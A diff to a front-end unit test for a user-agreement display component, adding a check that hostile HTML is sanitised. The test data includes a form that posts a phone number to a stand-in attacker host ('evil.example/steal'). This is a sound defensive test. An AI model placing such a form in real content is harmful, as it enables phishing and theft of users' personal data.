@@ -1,6 +1,7 @@
-import { act, render, screen } from '@testing-library/react';
+import { act, fireEvent, render, screen } from '@testing-library/react';
 import { afterEach, describe, expect, it, vi } from 'vitest';
 import { NavigatorHost, NavigatorState, Route } from '@/platform/navigator';
+import { generateRoute } from '@/route/route_generator';
 import { ProtocolPrivacy } from './protocol_privacy';
 
 const { getArguments } = vi.hoisted(() => ({ getArguments: vi.fn() }));
@@ -8,8 +9,10 @@ vi.mock('@/core/api/bussiness/user_repository', () => ({
   UserRepository: () => ({ getArguments }),
 }));
 
+let navigator: NavigatorState;
+
 async function show(type: number) {
-  const navigator = new NavigatorState(() => null);
+  navigator = new NavigatorState(generateRoute);
   navigator.push(new Route(() => <div>login</div>));
   navigator.push(new Route(() => <ProtocolPrivacy title="用户协议" type={type} />, { transition: 'none' }));
   const view = render(<NavigatorHost navigator={navigator} />);
@@ -50,5 +53,25 @@ describe('ProtocolPrivacy', () => {
     const body = await show(11);
     expect(body.childElementCount).toBe(0);
     expect(screen.getByText('用户协议')).toBeTruthy();
+  });
+
+  it('keeps hostile agreement HTML from acting on the app', async () => {
+    getArguments.mockResolvedValue({
+      content: [
+        '<form action="https://evil.example/steal" method="post">手机号<input name="phone"><button>同意</button></form>',
+        '<p>详见<a href="https://example.com/terms">完整条款</a></p>',
+      ].join(''),
+    });
+    const body = await show(12);
+    expect(body.querySelector('form, input, button')).toBeNull();
+    expect(body.textContent).toContain('手机号');
+    await act(async () => {
+      fireEvent.click(screen.getByRole('link', { name: '完整条款' }));
+    });
+    expect(navigator.routes.map((route) => [route.name, route.arguments])).toEqual([
+      [undefined, undefined],
+      [undefined, undefined],
+      ['CUSTOM_WEBVIEW_PAGE', { title: '完整条款', url: 'https://example.com/terms' }],
+    ]);
   });
 });
